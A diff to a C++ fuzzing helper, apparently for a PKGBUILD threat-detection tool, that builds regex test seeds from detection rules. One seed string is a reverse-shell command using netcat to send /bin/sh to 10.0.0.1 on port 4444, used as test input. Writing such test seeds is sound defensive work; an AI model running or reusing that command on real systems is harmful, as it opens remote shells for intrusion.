@@ -34,11 +34,11 @@ void write_seeds(const fs::path& dir, const std::vector<std::string>& seeds) {
 
 std::vector<std::string> regex_seeds(const std::string& pkgbuild) {
     std::vector<std::string> seeds;
-    for (const trust::ThreatRule& rule : trust::threat_rules) {
-        seeds.push_back(std::string(rule.pattern) + "\n" + pkgbuild);
-    }
-    for (const trust::CommandRule& rule : trust::command_rules) {
-        seeds.push_back(std::string(rule.pattern) + "\nnc -e /bin/sh 10.0.0.1 4444; python3 -c 'x'");
+    for (const trust::Rule& rule : trust::rules) {
+        if (rule.pattern.empty()) continue;
+        const bool first_only = rule.hits == trust::Hits::First;
+        seeds.push_back(std::string(rule.pattern) + "\n" +
+                        (first_only ? std::string("nc -e /bin/sh 10.0.0.1 4444; python3 -c 'x'") : pkgbuild));
     }
     for (const char* seed : {"(?i:ab)+c|\\<w\\w*\\>\nxAbABc wörd w", "[^\\s\\d]{2,3}?x\nab1 cdx äöx",
                              "^a|b$|\\bc\\B\na cb bc", "x*?y??z+?\nxxyzz", "(?-i:A)(?i)b\nAB ab Ab",
